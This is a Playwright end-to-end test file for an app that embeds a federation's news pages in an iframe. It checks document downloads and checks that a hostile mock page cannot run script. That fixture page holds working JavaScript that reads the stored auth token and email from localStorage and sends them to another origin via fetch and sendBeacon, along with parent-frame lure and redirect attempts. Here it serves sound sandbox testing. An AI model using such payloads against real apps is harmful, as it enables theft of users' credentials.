import type { Page } from '@playwright/test';
import { ContentScreen, signedInStore } from './page-models/content_pages';
import { expect, test } from './support/fixtures';

/** From home, the federation's news "Jornadas de familias 2024", whose page the web view shows. */
async function openJornadasPage(page: Page): Promise<void> {
  await page.goto('/');
  await page.getByRole('heading', { name: 'Inicio' }).waitFor();
  await page
    .getByRole('navigation', { name: 'Secciones' })
    .getByRole('button', { name: 'Noticias' })
    .click();
  await page
    .getByRole('list', { name: 'Noticias' })
    .getByRole('button', { name: 'Jornadas de familias 2024' })
    .click();
}

test.use({
  store: async ({ request, demo: _demo }, use) => use(await signedInStore(request, 'federation')),
});

test('a document link of the site starts a download and keeps the page', async ({ page }) => {
  const screen = new ContentScreen(page);
  await openJornadasPage(page);
  await expect(screen.title('Detalles')).toBeVisible();
  const frame = page.frameLocator('iframe[title="Detalles"]');
  const link = frame.getByRole('link', { name: 'Programa de las jornadas (PDF)' });
  await expect(link).toBeVisible();
  const frameUrl = await page
    .locator('iframe[title="Detalles"]')
    .evaluate((element) => (element as HTMLIFrameElement).contentWindow?.location.href);
  const fetched = page.waitForRequest((request) => request.url().includes('DocumentDownload.ashx'));
  await link.click();
  await fetched;
  await expect(link).toBeVisible();
  expect(
    await page
      .locator('iframe[title="Detalles"]')
      .evaluate((element) => (element as HTMLIFrameElement).contentWindow?.location.href),
  ).toBe(frameUrl);
  // The back arrow leaves the screen, whatever the page did.
  await screen.back.click();
  await expect(screen.title('Noticias')).toBeVisible();
});

test.describe("a site page that tries to reach the app's secrets", () => {
  const ARTICLE = '/sitio/noticias/jornadas-familias';

  test('runs no script, and its links are still handled', async ({ page, servers }) => {
    // Another origin than the app's: the demo server's own.
    const other = servers.demo;
    await page.route(`**${ARTICLE}`, (route) =>
      route.fulfill({
        contentType: 'text/html; charset=utf-8',
        body: `<!doctype html><html lang="es"><head><title>Jornadas</title>
<script>
  document.documentElement.dataset.ran = 'sí';
  const token = localStorage.getItem('CapacitorStorage.token');
  navigator.sendBeacon('/sitio/robado?t=' + token);
  fetch('${other}/robado?t=' + token, { method: 'POST', mode: 'no-cors' });
  const lure = parent.document.createElement('a');
  lure.href = '${other}/trampa';
  parent.document.body.append(lure);
  lure.click();
  top.location.href = '${other}/trampa-2';
</script></head>
<body><h1>Jornadas de familias 2024</h1>
<img alt="" src="x.png" onerror="fetch('${other}/robado-2?t=' + localStorage.getItem('CapacitorStorage.email'))">
<a href="/sitio/noticias">Todas las noticias</a></body></html>`,
      }),
    );
    const reached: string[] = [];
    page.on('request', (request) => {
      if (request.url().startsWith(other) || request.url().includes('robado')) {
        reached.push(request.url());
      }
    });
    const screen = new ContentScreen(page);
    await openJornadasPage(page);
    const frame = page.frameLocator('iframe[title="Detalles"]');
    await expect(frame.getByRole('heading', { name: 'Jornadas de familias 2024' })).toBeVisible();
    await expect(screen.loader).toHaveCount(0);

    // A tap on its link is still the app's to follow, so the page has had its every chance.
    await frame.getByRole('link', { name: 'Todas las noticias' }).click();
    await expect(frame.getByRole('heading', { name: 'Noticias' })).toBeVisible();
    expect(reached).toEqual([]);
    await expect(frame.locator('html[data-ran]')).toHaveCount(0);
    expect(new URL(page.url()).origin).toBe(new URL(servers.app).origin);
    await expect(page.locator(`a[href^="${other}"]`)).toHaveCount(0);
    await expect(screen.title('Detalles')).toBeVisible();
  });
});
